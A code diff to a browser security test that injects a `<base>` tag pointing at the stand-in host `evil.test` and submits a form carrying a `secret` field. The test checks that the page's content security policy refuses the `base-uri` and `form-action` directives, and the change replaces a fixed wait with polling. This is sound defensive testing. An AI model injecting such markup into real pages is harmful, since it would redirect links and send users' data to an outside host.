@@ -11,11 +11,14 @@ import { PET_CATALOG } from '../../src/common/pets';
 const p = usePages(['history', 'workplace', 'shared', 'pets']);
 const h = useBrowser({ needs: CHROME_BUILT });
 
+type Refusals = { refused?: string[] };
+
 /** Injects a <base> and a posting form as hostile markup would, and answers what the policy refused. */
 async function inject(page: Page): Promise<{ refused: string[]; base: string; url: string }> {
   const before = page.url();
-  const refused = await page.evaluate(async () => {
+  await page.evaluate(() => {
     const seen: string[] = [];
+    (window as unknown as Refusals).refused = seen;
     document.addEventListener('securitypolicyviolation', (e) => seen.push(e.effectiveDirective));
     const base = document.createElement('base');
     base.href = 'https://evil.test/';
@@ -26,9 +29,14 @@ async function inject(page: Page): Promise<{ refused: string[]; base: string; ur
     form.innerHTML = '<input name="secret" value="x">';
     document.body.append(form);
     form.submit();
-    await new Promise((resolve) => setTimeout(resolve, 300));
-    return seen;
   });
+  const both = () => {
+    const seen = (window as unknown as Refusals).refused ?? [];
+    return seen.includes('base-uri') && seen.includes('form-action');
+  };
+  // A policy that lets one through never reports it: the list below then says which is missing.
+  await page.waitForFunction(both, undefined, { timeout: 5000 }).catch(() => {});
+  const refused = await page.evaluate(() => (window as unknown as Refusals).refused ?? []);
   return { refused: [...new Set(refused)].sort(), base: await page.evaluate(() => document.baseURI), url: before };
 }
 
